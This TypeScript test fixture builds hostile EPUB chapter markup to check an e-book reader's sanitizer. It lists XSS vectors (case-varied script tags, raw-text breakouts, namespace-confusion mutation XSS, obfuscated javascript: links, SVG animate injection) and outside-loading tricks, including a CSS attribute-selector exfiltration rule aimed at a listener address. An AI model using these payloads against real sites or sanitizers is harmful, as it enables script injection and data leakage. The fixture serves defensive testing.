// A hostile-book corpus, made by the tests: chapter markup that tries to run the book's code or
// reach an outside address, beside the legitimate content a book has (text, a picture, styles,
// links, a note, a sound). Every vector that would run code sets a flag `__ran<n>` on the top
// window; every vector that would load something names an address on the outside listener.

/** One kind of hostile markup: in an XHTML chapter (well-formed) or an HTML one (not). */
export interface Vector {
  /**
   * Labels the kind of markup. The names are distinct across `xhtmlVectors` and `htmlVectors`, so
   * one is enough to tell which entry a failing check belongs to.
   */
  name: string;
  /**
   * Raw markup meant for the chapter's head. It is optional because many vectors act only from the
   * body; a caller that joins strings has to treat an absent value as empty, or the word
   * "undefined" lands in the chapter.
   */
  head?: string;
  /**
   * Raw markup meant for the chapter's body, absent where only the head matters, as in 'style
   * breakout in head'. Each vector in the two lists fills at least one of the two fields.
   */
  body?: string;
}

/** Code a vector runs: sets its own flag on the host page (and on the view, if `top` is out of reach). */
export const ran = (n: number) => `top.__ran${n}=1;self.__ran${n}=1`;

/** The flags set on a window: any vector whose code ran. */
export const FLAG = /^__ran\d+$/;

/** Vectors of an XHTML chapter; `out` is the listener's address (no trailing slash). */
export function xhtmlVectors(out: string): Vector[] {
  let n = 0;
  const code = () => ran(++n);
  const breakout = (tag: string) =>
    `<${tag}>&lt;/${tag}&gt;&lt;img src=x onerror=${code()}&gt;&lt;/${tag}&gt;</${tag}>`;
  return [
    {
      // first, so that it stands in the first chapter, where the reader test selects text
      name: 'the engines’ own marks',
      body: `<div id="qelSelectionLayer" class="forged-layer"><p>Forged layer text</p></div><p class="forged-uid">Forged <span data-uid="u1" data-reset="Y">span</span> of the older engine</p><p id="poketballHead">a forged handle</p>`,
    },
    { name: 'upper-case SCRIPT', body: `<SCRIPT>${code()}</SCRIPT>` },
    { name: 'mixed-case Script', body: `<Script>${code()}</Script>`, head: `<Script>${code()}</Script>` },
    { name: 'script', head: `<script>${code()}</script>`, body: `<script src="${out}/script.js"></script>` },
    { name: 'svg script', body: `<svg:svg><svg:script>${code()}</svg:script></svg:svg>` },
    { name: 'style breakout in body', body: breakout('style') },
    { name: 'style breakout in head', head: breakout('style') },
    { name: 'xmp breakout', body: breakout('xmp') },
    { name: 'noembed breakout', body: breakout('noembed'), head: breakout('noembed') },
    { name: 'noframes breakout', body: breakout('noframes'), head: breakout('noframes') },
    { name: 'noscript breakout', body: breakout('noscript') },
    {
      name: 'declarative shadow root',
      body: `<div><template shadowrootmode="open"><img src="${out}/shadow.png" onerror="${code()}"/></template></div>`,
    },
    { name: 'template', body: `<template><img src="${out}/template.png" onerror="${code()}"/></template>` },
    {
      name: 'handlers',
      body: `<p onclick="${code()}" ONMOUSEOVER="${code()}" id="click-p">x</p><img src="../images/pic.png" onload="${code()}"/><svg:svg onload="${code()}"/>`,
    },
    {
      name: 'meta refresh',
      head: `<meta http-equiv="refresh" content="0;url=${out}/refresh"/><META HTTP-EQUIV="REFRESH" CONTENT="0;URL=${out}/REFRESH"/>`,
      body: `<meta http-equiv="Refresh" content="0;url=${out}/refresh-body"/>`,
    },
    { name: 'base', head: `<base href="${out}/base/"/>`, body: `<base href="${out}/base2/"/>` },
    {
      name: 'frames, embeds, objects',
      body: `<iframe src="${out}/iframe"></iframe><iframe srcdoc="&lt;script&gt;${code()}&lt;/script&gt;"></iframe><embed src="${out}/embed"/><object data="${out}/object"></object><portal src="${out}/portal"></portal>`,
    },
    {
      name: 'javascript: and tab-split addresses',
      body: `<a id="click-js1" href="javascript:${code()}">a</a> <a id="click-js2" href="java&#x09;script:${code()}">b</a> <a id="click-js3" href=" &#x0A;javascript:${code()}">c</a> <a id="click-js4" href="JaVaScRiPt:${code()}">d</a>`,
    },
    {
      name: 'SVG a',
      body: `<svg:svg width="40" height="20"><svg:a id="click-svga1" xlink:href="javascript:${code()}"><svg:rect width="20" height="20"/></svg:a><svg:a id="click-svga2" href="javascript:${code()}"><svg:rect x="20" width="20" height="20"/></svg:a></svg:svg>`,
    },
    {
      name: 'forms and buttons',
      body: `<form action="${out}/form" method="get"><input name="q" value="1"/><input id="click-submit" type="submit" value="go"/></form><form action="javascript:${code()}"><button id="click-button1">go</button></form><button id="click-button2" onclick="${code()}" formaction="javascript:${code()}">b</button><input type="image" src="${out}/input.png"/>`,
    },
    {
      name: 'animate and set',
      body: `<svg:svg width="20" height="20"><svg:a id="click-anim"><svg:set attributeName="href" to="javascript:${code()}"/><svg:animate attributeName="href" values="javascript:${code()}"/><svg:set attributeName="onmouseover" to="${code()}"/><svg:rect width="20" height="20"/></svg:a><svg:animate attributeName="xlink:href" values="${out}/animate.png"/></svg:svg>`,
    },
    {
      name: 'outside style sheets and @import',
      head: `<link rel="stylesheet" href="${out}/sheet.css"/><link rel="stylesheet" href="../styles/evil.css"/><link rel="preload" as="image" href="${out}/preload.png"/><link rel="prefetch" href="${out}/prefetch"/><style>@import url(${out}/import.css);</style><style>@import "${out}/import2.css";</style>`,
      body: `<style>@import url(${out}/import-body.css);</style>`,
    },
    {
      name: 'images',
      body: `<img src="${out}/img.png"/><img srcset="${out}/srcset.png 1x"/><picture><source srcset="${out}/picture.png"/><img src="../images/pic.png"/></picture><svg:svg><svg:image xlink:href="${out}/svg-image.png" width="5" height="5"/><svg:image href="${out}/svg-image2.png" width="5" height="5"/><svg:use href="${out}/use.svg#a"/><svg:feImage href="${out}/feimage.png"/></svg:svg><video poster="${out}/poster.png" src="${out}/video.mp4"></video><audio src="${out}/audio.wav"><source src="${out}/source.wav"/><track src="${out}/track.vtt"/></audio><table background="${out}/table.png"><tr><td>t</td></tr></table>`,
    },
    {
      name: 'CSS url()',
      head: `<style>p { background: url(${out}/css.png); } @font-face { font-family: x; src: url(${out}/font.woff); }</style><style>q { cursor: url(${out}/cursor.cur), auto; list-style-image: url(${out}/list.png); }</style><style>body { --x: url(${out}/var.png); background-image: var(--x); }</style><style>s { background-image: image-set("${out}/set.png" 1x); -webkit-mask-box-image: url(${out}/mask.png); }</style><style>b { background: u\\72l(${out}/escaped.png); }</style><style>i.ctl { background: url("\\9${out}/control.png"); } i.ctl2 { background: url("\\1 ${out}/control2.png"); }</style>`,
      body: `<p style="background: url(${out}/attr.png)">s</p><p style="color: red} @import url(${out}/attr-import.css); p{">s</p><span style="background-image: image-set('${out}/attr-set.png' 1x)">s</span><i class="ctl">c</i><i class="ctl2">c</i>`,
    },
    {
      name: 'SVG references to outside files',
      body: `<svg:svg width="40" height="40"><svg:rect width="10" height="10" fill="url(${out}/fill.svg#g)"/><svg:rect x="10" width="10" height="10" fill="none" stroke-width="4" stroke="url(${out}/stroke.svg#g)"/><svg:rect y="10" width="10" height="10" filter="url(${out}/filter.svg#f)"/><svg:rect x="10" y="10" width="10" height="10" clip-path="url(${out}/clip.svg#c)"/><svg:rect y="20" width="10" height="10" mask="url(${out}/mask.svg#m)"/><svg:line x1="0" y1="35" x2="30" y2="35" stroke="black" marker-start="url(${out}/marker.svg#m)"/><svg:rect x="20" y="20" width="10" height="10" style="fill: url(${out}/style-fill.svg#g); filter: url(${out}/style-filter.svg#f)"/><svg:rect x="30" width="10" height="10" filter="url(../images/pic.svg#f)"/></svg:svg>`,
    },
    {
      name: 'addresses in custom properties',
      head: `<style>.var-set { --u: "${out}/var-set.png"; background-image: image-set(var(--u) 1x); } .var-short { --u: "${out}/var-short.png"; background: image-set(var(--u) 1x) red; } .var-pending { background: url(${out}/var-pending.png) var(--c, red); } .var-cursor { --u: "${out}/var-cursor.png"; cursor: image-set(var(--u) 1x), auto; } .var-list { --u: "${out}/var-list.png"; list-style-image: image-set(var(--u) 1x); } .var-content::before { --u: "${out}/var-content.png"; content: image-set(var(--u) 1x); } .var-border { --u: "${out}/var-border.png"; border: 10px solid; border-image: image-set(var(--u) 1x) 30; } .var-mask { --u: "${out}/var-mask.png"; mask-image: image-set(var(--u) 1x); } .var-filter { filter: url(${out}/var-filter.svg#f) var(--f, blur(0)); }</style>`,
      body: `<div class="var-set">a</div><div class="var-short">b</div><div class="var-pending">c</div><div class="var-cursor" id="click-var-cursor">d</div><ul><li class="var-list">e</li></ul><div class="var-content">f</div><div class="var-border">g</div><div class="var-mask">h</div><div class="var-filter">i</div><p style="--u: '${out}/attr-var.png'; background-image: image-set(var(--u) 1x)">j</p><p id="click-attr-cursor" style="--u: '${out}/attr-cursor.png'; cursor: image-set(var(--u) 1x), auto">k</p><p data-u="${out}/attr-attr.png" style="background-image: image-set(attr(data-u) 1x)">l</p>`,
    },
    {
      name: 'attribute-selector exfiltration on data-cfi',
      head: `<style>[data-cfi="/4/2"] { background-image: url(${out}/cfi-4-2.png); } [data-cfi^="/4"] + * { background-image: url(${out}/cfi-prefix.png); }</style>`,
      body: `<p data-cfi="/4/2" data-huid="x" id="flagHead" class="qelUserHilite">exfiltration</p>`,
    },
  ];
}

/** Vectors of a chapter that is not well-formed, so that it is read as HTML. */
export function htmlVectors(out: string): Vector[] {
  let n = 100;
  const code = () => ran(++n);
  return [
    { name: 'HTML SCRIPT', body: `<SCRIPT>${code()}</SCRIPT><sCrIpT src=${out}/html-script.js></sCrIpT>` },
    {
      name: 'HTML raw-text breakouts',
      body: `<style></style><img src=x onerror=${code()}></style><xmp></xmp><img src=x onerror=${code()}></xmp><noembed></noembed><img src=x onerror=${code()}></noembed><noframes></noframes><img src=x onerror=${code()}></noframes><noscript><p title="</noscript><img src=x onerror=${code()}>"></noscript>`,
      head: `<style></style><img src=x onerror=${code()}></style><noframes></noframes><img src=x onerror=${code()}></noframes>`,
    },
    {
      name: 'nested forms',
      body: `<form id=f1><math><mtext></form><form><mglyph><style></math><img src onerror=${code()}>`,
    },
    {
      name: 'namespace confusion',
      body: `<svg></p><style><a id="</style><img src=1 onerror=${code()}>"></svg><math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${code()} src=1>"></textarea></mtext></svg></mglyph></mi></math><math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${code()}&gt;">`,
    },
    {
      name: 'HTML declarative shadow root',
      body: `<div><template shadowrootmode=open><img src=${out}/html-shadow.png onerror=${code()}></template></div>`,
    },
    {
      name: 'HTML meta, base, frames',
      head: `<META HTTP-EQUIV=REFRESH CONTENT="0;URL=${out}/html-refresh"><base href=${out}/html-base/>`,
      body: `<iframe srcdoc="<script>${code()}</script>"></iframe><frameset><frame src=${out}/frame></frameset><object data=${out}/html-object></object>`,
    },
    {
      name: 'HTML SVG references',
      body: `<svg width=20 height=20><rect width=9 height=9 fill="url(${out}/html-fill.svg#g)" filter="url(${out}/html-filter.svg#f)"></rect><rect x=10 width=9 height=9 clip-path="url(${out}/html-clip.svg#c)" mask=url(${out}/html-mask.svg#m)></rect></svg><div style="--u: '${out}/html-var.png'; background: image-set(var(--u) 1x)">v</div>`,
    },
    {
      name: 'HTML links',
      body: `<a id=click-html1 href="&#14;javascript:${code()}">x</a><a id=click-html2 href="jav&#x0D;ascript:${code()}">y</a><svg><a id=click-html3 xlink:href="javascript:${code()}"><rect width=9 height=9></rect></a></svg>`,
    },
  ];
}

/** The legitimate content each chapter carries beside the vectors, with the sheet it links. */
export function legitimate(n: number, next: string, out: string): string {
  // The number keeps ids apart between chapters and ties the note together: for 3, the link
  // `nref3` points to `#note3`, the id of the aside. `next` and `out` go into attributes
  // unescaped, so they must arrive ready for markup. The text is well-formed and can stand beside
  // either list, though an XHTML chapter must declare the `epub` prefix. The outside link loads
  // nothing by itself; its address is requested only when followed.
  return `<h1 id="h${n}">Chapter ${n}</h1>
<p id="t${n}" class="legit" style="text-decoration: underline">Legitimate text of chapter ${n}, read as the book wrote it.<a epub:type="noteref" href="#note${n}" id="nref${n}">[${n}]</a></p>
<p><img id="pic${n}" src="../images/pic.png" alt="a picture"/></p>
<p><a id="next${n}" href="${next}">the next chapter</a> and <a id="out${n}" href="${out}/link">an outside page</a></p>
<audio id="sound${n}" controls="controls"><source src="../audio/tone.wav" type="audio/wav"/></audio>
<aside epub:type="footnote" id="note${n}"><p>The note of chapter ${n}.</p></aside>
<p id="more${n}">More legitimate text, long enough to select across: the keeper climbed the stairs and lit the lamp.</p>`;
}

/** The book's own sheets: one plain, and one that imports an outside sheet. */
export function sheets(out: string): Record<string, string> {
  return {
    'OEBPS/styles/book.css':
      '.legit { color: rgb(1, 2, 3); } @font-face { font-family: Own; src: url(../fonts/none.woff); }',
    'OEBPS/styles/evil.css': `@import url(${out}/evil-import.css); .legit { background: url(${out}/evil-bg.png); }`,
  };
}

/** The inline sheet every chapter carries: it must still apply. */
export const OWN_STYLE = '<style>p.legit { font-style: italic; }</style>';
